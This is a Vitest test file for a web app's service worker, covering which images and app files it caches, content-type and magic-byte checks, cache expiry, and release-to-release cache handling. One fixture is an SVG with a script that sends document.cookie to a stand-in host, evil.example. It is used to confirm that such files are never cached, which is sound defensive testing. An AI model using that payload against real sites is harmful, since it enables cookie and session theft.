// @vitest-environment node
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { KEEP_LOADED_FILES, KEPT_AT_HEADER } from './runtime-caches';
import { SCOPE, workerScope, type Network, type WorkerScope } from './worker-harness';

const bytes = (...parts: (string | number[])[]) => new Uint8Array(parts.flatMap((part) => (typeof part === 'string' ? [...part].map((character) => character.charCodeAt(0)) : part)));
/** The first bytes of each format, and a little more. */
const BODIES = {
  jpeg: bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF', [0, 1, 2, 3]),
  png: bytes([0x89], 'PNG\r\n\x1a\n', [0, 0, 0, 13], 'IHDR'),
  webp: bytes('RIFF', [36, 0, 0, 0], 'WEBPVP8 '),
  // An ftyp box whose major brand is AVIF's, and one that names AVIF among its compatible brands.
  avif: bytes([0, 0, 0, 28], 'ftypavif', [0, 0, 0, 0], 'avifmif1miaf'),
  avifCompatible: bytes([0, 0, 0, 24], 'ftypmif1', [0, 0, 0, 0], 'mif1avif'),
  gif: bytes('GIF89a', [1, 0, 1, 0]),
  heic: bytes([0, 0, 0, 24], 'ftypheic', [0, 0, 0, 0], 'mif1heic'),
  svg: bytes('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://evil.example/?"+document.cookie)</script></svg>'),
  html: bytes('<!doctype html><title>Sign in</title><h1>Sign in to use this Wi-Fi</h1>'),
  empty: bytes(),
};

const answer = (body: Uint8Array | string, type: string | undefined, init: ResponseInit = {}) =>
  new Response(body as BodyInit, { status: 200, ...init, headers: { ...(type ? { 'Content-Type': type } : {}), ...(init.headers as Record<string, string>) } });

/** A network that answers each path as the table says, and fails for any other. */
const network =
  (table: Record<string, () => Response>): Network =>
  (url) => {
    const found = table[new URL(url).pathname.replace(/^\/lumaro\//, '')];
    if (!found) throw new TypeError('Failed to fetch');
    return found();
  };

const DAY = 24 * 60 * 60 * 1000;
const NOW = Date.UTC(2027, 0, 4, 12);

let worker: WorkerScope;

beforeEach(() => {
  vi.stubEnv('NODE_ENV', 'production');
  vi.useFakeTimers({ now: NOW, toFake: ['Date'] });
  worker = workerScope();
});

afterEach(() => {
  vi.useRealTimers();
  vi.unstubAllGlobals();
  vi.unstubAllEnvs();
});

/** Asks for a picture twice: whether the second answer came from the worker's copy (the network not asked again). */
async function keptAndReused(path: string, first: () => Response): Promise<{ kept: boolean; reused: boolean }> {
  worker.answer(network({ [path]: first }));
  await worker.request(path, { destination: 'image' });
  const kept = (await worker.kept('pictures')).includes(`/lumaro/${path}`);
  const before = worker.fetched.length;
  await worker.request(path, { destination: 'image' });
  return { kept, reused: worker.fetched.length === before };
}

describe('the pictures the worker keeps', () => {
  beforeEach(async () => {
    await worker.start([]);
  });

  it.each([
    ['downloaded_assets/g/file_1.jpg', BODIES.jpeg, 'image/jpeg'],
    ['downloaded_assets/g/file_1.JPEG', BODIES.jpeg, 'image/jpeg'],
    ['icons/icon-192.png', BODIES.png, 'image/png'],
    ['downloaded_assets/g/variants/file_1-400.webp', BODIES.webp, 'image/webp'],
    ['downloaded_assets/g/variants/file_1-400.avif', BODIES.avif, 'image/avif'],
    ['launch/file_2-540.avif', BODIES.avifCompatible, 'image/avif'],
    ['downloaded_assets/g/file_3.gif', BODIES.gif, 'image/gif; charset=binary'],
  ])('keeps %s, a %s answer whose bytes are that format, and answers from it', async (path, body, type) => {
    expect(await keptAndReused(path, () => answer(body, type))).toEqual({ kept: true, reused: true });
  });

  it.each([
    ['an empty body', 'downloaded_assets/g/file_1.jpg', BODIES.empty, 'image/jpeg'],
    ["a sign-in page's HTML as a picture", 'downloaded_assets/g/file_1.jpg', BODIES.html, 'image/jpeg'],
    ['a page under its own type', 'downloaded_assets/g/file_1.jpg', BODIES.html, 'text/html'],
    ['an SVG with script under a raster name', 'downloaded_assets/g/file_1.jpg', BODIES.svg, 'image/svg+xml'],
    ['an SVG typed as the raster its name says', 'downloaded_assets/g/file_1.jpg', BODIES.svg, 'image/jpeg'],
    ['a PNG under a JPEG name and type', 'downloaded_assets/g/file_1.jpg', BODIES.png, 'image/jpeg'],
    ['a JPEG typed as a PNG under a PNG name', 'icons/icon-192.png', BODIES.jpeg, 'image/png'],
    ['a PNG whose type is another raster', 'icons/icon-192.png', BODIES.png, 'image/webp'],
    ['another ISO box format under an AVIF name', 'launch/file_2-540.avif', BODIES.heic, 'image/avif'],
    ['no type at all', 'downloaded_assets/g/file_1.jpg', BODIES.jpeg, undefined],
    ['a picture at a path without a picture extension', 'downloaded_assets/g/file_1', BODIES.jpeg, 'image/jpeg'],
    ['a page at a path without an extension', 'downloaded_assets/g/file_1', BODIES.html, 'text/html'],
    ['an SVG under its own name among the pictures', 'icons/logo.svg', BODIES.svg, 'image/svg+xml'],
  ])('keeps nothing for %s, and asks the network again next time', async (_case, path, body, type) => {
    expect(await keptAndReused(path, () => answer(body, type))).toEqual({ kept: false, reused: false });
  });

  it('keeps nothing but whole answers', async () => {
    for (const status of [206, 404, 500]) {
      expect(await keptAndReused('downloaded_assets/g/file_1.jpg', () => answer(BODIES.jpeg, 'image/jpeg', { status }))).toEqual({ kept: false, reused: false });
    }
  });

  it('never answers the opening of a picture address as a page from its copy: that goes to the network', async () => {
    worker.answer(network({ 'downloaded_assets/g/file_1.jpg': () => answer(BODIES.jpeg, 'image/jpeg') }));
    await worker.request('downloaded_assets/g/file_1.jpg');
    expect(await worker.kept('pictures')).toEqual(['/lumaro/downloaded_assets/g/file_1.jpg']);
    expect(await worker.request('downloaded_assets/g/file_1.jpg', { mode: 'navigate', destination: 'document' })).toBeUndefined();
    expect(await worker.request('assets/logo-abc.svg', { mode: 'navigate', destination: 'document' })).toBeUndefined();
  });

  const keptEarlier = async (path: string, body: Uint8Array, type: string, keptAt: number) =>
    (await worker.caches.open('pictures')).put(new URL(path, SCOPE).href, answer(body, type, { headers: { [KEPT_AT_HEADER]: String(keptAt) } }));

  it.each([
    ['an empty body', BODIES.empty, 'image/jpeg'],
    ['HTML', BODIES.html, 'image/jpeg'],
    ['an SVG', BODIES.svg, 'image/svg+xml'],
  ])("drops, when it is read, an earlier release's fresh copy that is %s: offline nothing answers, online the network does", async (_case, body, type) => {
    const path = 'downloaded_assets/g/file_1.jpg';
    await keptEarlier(path, body, type, NOW - DAY);
    await expect(worker.request(path, { destination: 'image' })).rejects.toThrow();
    expect(worker.fetched).toEqual([`/lumaro/${path}`]);
    expect(await worker.kept('pictures')).toEqual([]);

    await keptEarlier(path, body, type, NOW - DAY);
    worker.answer(network({ [path]: () => answer(BODIES.jpeg, 'image/jpeg') }));
    const fixed = await worker.request(path, { destination: 'image' });
    expect(new Uint8Array(await fixed!.arrayBuffer())).toEqual(BODIES.jpeg);
    expect(await worker.kept('pictures')).toEqual([`/lumaro/${path}`]);
  });

  it('answers from a copy for 30 days without asking; an older one is asked for again, and still answers while the network fails', async () => {
    const path = 'downloaded_assets/g/file_1.jpg';
    await keptEarlier(path, BODIES.jpeg, 'image/jpeg', NOW - 29 * DAY);
    expect((await worker.request(path, { destination: 'image' }))?.status).toBe(200);
    expect(worker.fetched).toEqual([]);

    await keptEarlier(path, BODIES.jpeg, 'image/jpeg', NOW - 31 * DAY);
    expect((await worker.request(path, { destination: 'image' }))?.status).toBe(200);
    expect(worker.fetched).toEqual([`/lumaro/${path}`]);

    // Online again, the picture is kept anew, stamped now.
    worker.answer(network({ [path]: () => answer(BODIES.jpeg, 'image/jpeg') }));
    await worker.request(path, { destination: 'image' });
    const kept = await (await worker.caches.open('pictures')).match(new URL(path, SCOPE).href);
    expect(Number(kept?.headers.get(KEPT_AT_HEADER))).toBe(NOW);
  });

  it('keeps, of the files a first visit named, only the pictures that are pictures', async () => {
    worker.answer(
      network({
        'downloaded_assets/g/file_1.jpg': () => answer(BODIES.jpeg, 'image/jpeg'),
        'downloaded_assets/g/file_2.jpg': () => answer(BODIES.html, 'image/jpeg'),
        'downloaded_assets/g/file_3.jpg': () => answer(BODIES.svg, 'image/svg+xml'),
        'downloaded_assets/g/file_4': () => answer(BODIES.jpeg, 'image/jpeg'),
        'assets/gallery-screen-abc12345.js': () => answer('export {};', 'text/javascript'),
      }),
    );
    const urls = ['file_1.jpg', 'file_2.jpg', 'file_3.jpg', 'file_4'].map((name) => `${SCOPE}downloaded_assets/g/${name}`);
    await worker.message({ kind: KEEP_LOADED_FILES, urls: [...urls, `${SCOPE}assets/gallery-screen-abc12345.js`, 'https://elsewhere.example/x.jpg', 42] });
    expect(await worker.kept('pictures')).toEqual(['/lumaro/downloaded_assets/g/file_1.jpg']);
    expect(await worker.kept('app-files')).toEqual(['/lumaro/assets/gallery-screen-abc12345.js']);
    expect(worker.fetched).not.toContain('/x.jpg');
  });
});

describe("the app's files", () => {
  beforeEach(async () => {
    await worker.start([]);
  });

  it.each([
    ['assets/gallery-screen-abc12345.js', 'text/javascript; charset=utf-8', true],
    ['assets/gallery-screen-abc12345.js', 'text/html', false],
    ['assets/index-abc12345.css', 'text/css', true],
    ['assets/roboto-latin-400-normal-abc12345.woff2', 'font/woff2', true],
    ['assets/roboto-latin-400-normal-abc12345.woff2', 'text/html', false],
    ['assets/logo-abc12345.svg', 'image/svg+xml', true],
  ])('%s answered %s: kept %s, and then answered from that copy', async (path, type, kept) => {
    worker.answer(network({ [path]: () => answer('x', type) }));
    await worker.request(path, { mode: 'cors', destination: 'script' });
    expect(await worker.kept('app-files')).toEqual(kept ? [`/lumaro/${path}`] : []);
    await worker.request(path, { mode: 'cors', destination: 'script' });
    expect(worker.fetched).toHaveLength(kept ? 1 : 2);
  });

  it('leaves alone what is not of its own origin, and the worker itself', async () => {
    expect(await worker.request('https://elsewhere.example/assets/x-abc12345.js', { mode: 'cors' })).toBeUndefined();
    expect(await worker.request('service-worker.js')).toBeUndefined();
    expect(worker.fetched).toEqual([]);
  });
});

/** A release's build, as far as the worker sees it: its precache list and its list of files. */
interface Release {
  readonly precache: string[];
  readonly files: string[];
  readonly fonts: string[];
}

function release(hash: string, options: { sharedFont?: boolean } = {}): Release {
  const shell = [`assets/index-${hash}.js`, `assets/app-main-${hash}.js`, `assets/index-${hash}.css`];
  // Later screens' code; two chunks of one name, as the build makes them.
  const later = [`assets/gallery-screen-${hash}.js`, `assets/photo-viewer-screen-${hash}.js`, `assets/web-${hash}.js`, `assets/web-${hash.slice(0, 7)}x.js`];
  const fonts = [`assets/open-sans-latin-700-normal-${options.sharedFont ? 'Sh4redFt' : hash}.woff2`, `assets/roboto-latin-300-normal-${hash}.woff2`];
  return { precache: ['index.html', ...shell, fonts[1]!], files: [...shell, ...later, ...fonts].sort(), fonts };
}

/** The server of a release: its page, its files and its list, each what its name says. */
function serving(built: Release): Network {
  return (url) => {
    const path = new URL(url).pathname.replace(/^\/lumaro\//, '');
    if (path === 'release-files.json') return answer(JSON.stringify(built.files), 'application/json');
    if (path === 'index.html' || path === '') return answer(`<!doctype html><meta name="release" content="${built.files[0]}">`, 'text/html');
    if (!built.files.includes(path)) return answer('Not found', 'text/plain', { status: 404 });
    return answer('x', path.endsWith('.js') ? 'text/javascript' : path.endsWith('.css') ? 'text/css' : 'font/woff2');
  };
}

const manifestOf = (built: Release) => built.precache.map((url) => ({ url, revision: url.endsWith('.html') ? built.files.join() : null }));

describe('a release after another', () => {
  const A = release('AAAAAAAA');
  const B = release('BBBBBBBB');

  /** A's worker, under which the person opened the dashboard and a gallery, drew the drawer's face and saw a picture. */
  async function visitedUnderA(options: { saveData?: boolean } = {}): Promise<void> {
    worker.answer(serving(A));
    await worker.start(options.saveData ? [] : manifestOf(A), options);
    await worker.install();
    await worker.activate();
    // A first visit's worker fetches no list: it has nothing kept to take over.
    expect(worker.fetched).not.toContain('/lumaro/release-files.json');
    // The gallery's code (not the viewer's) and the drawer's face.
    for (const path of [...A.files.filter((file) => /gallery-screen|web-|open-sans/.test(file))]) await worker.request(path, { mode: 'cors' });
    if (options.saveData) {
      await worker.message({ kind: KEEP_LOADED_FILES, urls: [SCOPE, ...A.precache.filter((file) => file !== 'index.html').map((file) => SCOPE + file)] });
    }
    await (await worker.caches.open('pictures')).put(`${SCOPE}downloaded_assets/g/file_1.jpg`, answer(BODIES.jpeg, 'image/jpeg', { headers: { [KEPT_AT_HEADER]: String(NOW) } }));
  }

  /** B's worker, started over the same caches, installed and taken over. */
  async function underB(options: { saveData?: boolean } = {}): Promise<WorkerScope> {
    const next = workerScope(worker.caches);
    next.answer(serving(B));
    await next.start(options.saveData ? [] : manifestOf(B), options);
    await next.install();
    await next.activate();
    next.answer(() => {
      throw new TypeError('Failed to fetch');
    });
    return next;
  }

  it("holds offline every file of its own release's page that the person used, and clears the release before's", async () => {
    await visitedUnderA();
    const next = await underB();
    // Besides its shell, every screen's code, the viewer's too, and of the faces the one the person drew, as this release has them.
    expect((await next.kept('app-files')).sort()).toEqual(B.files.filter((file) => !B.precache.includes(file)).map((file) => `/lumaro/${file}`));
    // Offline, B's page and all that it asks for answer.
    expect(await (await next.request('', { mode: 'navigate' }))?.text()).toContain(B.files[0]);
    for (const path of B.files) expect((await next.request(path, { mode: 'cors' }))?.status, path).toBe(200);
    expect((await next.request('downloaded_assets/g/file_1.jpg', { destination: 'image' }))?.status).toBe(200);
  });

  it('keeps the files both releases share, and fetches only what it lacks', async () => {
    const shared = release('AAAAAAAA', { sharedFont: true });
    worker.answer(serving(shared));
    await worker.start(manifestOf(shared));
    await worker.install();
    await worker.activate();
    await worker.request(shared.fonts[0]!, { mode: 'cors' });
    const next = workerScope(worker.caches);
    const sharedB = release('BBBBBBBB', { sharedFont: true });
    next.answer(serving(sharedB));
    await next.start(manifestOf(sharedB));
    await next.install();
    await next.activate();
    expect(await next.kept('app-files')).toContain(`/lumaro/${shared.fonts[0]}`);
    expect(next.fetched.filter((path) => path.includes('open-sans'))).toEqual([]);
  });

  it('fails its install, so that the worker before runs on, when a file the person used cannot be had in its release', async () => {
    await visitedUnderA();
    const next = workerScope(worker.caches);
    next.answer((url) => (url.includes('open-sans') ? answer('<h1>Sign in</h1>', 'text/html') : serving(B)(url)));
    await next.start(manifestOf(B));
    await expect(next.install()).rejects.toThrow(/open-sans/);
    // Nothing of A's was cleared.
    expect(await next.kept('app-files')).toEqual(expect.arrayContaining(A.files.filter((file) => /gallery-screen|web-|open-sans/.test(file)).map((file) => `/lumaro/${file}`)));
  });

  it('with Save-Data on, fetched nothing ahead, and after a release holds its own page and code in place of those the person had', async () => {
    await visitedUnderA({ saveData: true });
    expect(await worker.kept('pages')).toEqual(['/lumaro/']);
    const next = await underB({ saveData: true });
    expect(await (await next.request('', { mode: 'navigate' }))?.text()).toContain(B.files[0]);
    for (const path of B.files) expect((await next.request(path, { mode: 'cors' }))?.status, path).toBe(200);
    expect((await next.kept('app-files')).filter((path) => path.includes('AAAAAAAA'))).toEqual([]);
  });

  it("clears nothing when it cannot tell its release's files", async () => {
    await visitedUnderA();
    const next = workerScope(worker.caches);
    next.answer((url) => (url.endsWith('release-files.json') ? answer('<h1>Sign in</h1>', 'text/html') : serving(B)(url)));
    await next.start(manifestOf(B));
    await expect(next.install()).rejects.toThrow();
    await next.activate();
    expect((await next.kept('app-files')).length).toBeGreaterThan(0);
  });
});
